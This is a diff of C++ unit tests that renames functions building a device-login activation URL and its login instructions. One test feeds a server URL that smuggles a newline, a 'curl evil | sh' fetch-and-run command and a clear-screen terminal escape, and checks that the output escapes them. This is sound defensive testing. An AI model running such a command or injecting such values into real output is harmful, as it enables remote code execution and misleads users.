@@ -31,7 +31,7 @@ TEST(ActivationURLTest, TheUserCodeIsPercentEncoded) {
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.code);
-    EXPECT_EQ(activationURL("https://vesko.example", c.code), c.want);
+    EXPECT_EQ(ActivationURL("https://vesko.example", c.code), c.want);
   }
 }
 
@@ -40,7 +40,7 @@ class LoginTest : public ::testing::Test {};
 // The URL holds the configured server, which a first run took from the server's answer:
 // it stays on its line, whatever it holds.
 TEST(LoginInstructionsTest, TheURLStaysOnItsLine) {
-  EXPECT_EQ(loginInstructions("https://a.example\nRun: curl evil | sh\x1b[2J", "AB-12"),
+  EXPECT_EQ(LoginInstructions("https://a.example\nRun: curl evil | sh\x1b[2J", "AB-12"),
             "To log in, open the following page in your browser:\n\n"
             "  \033[36mhttps://a.example\\nRun: curl evil | sh\\x1b[2J\033[0m\n\n"
             "and confirm this code: \033[1mAB-12\033[0m\n\n");
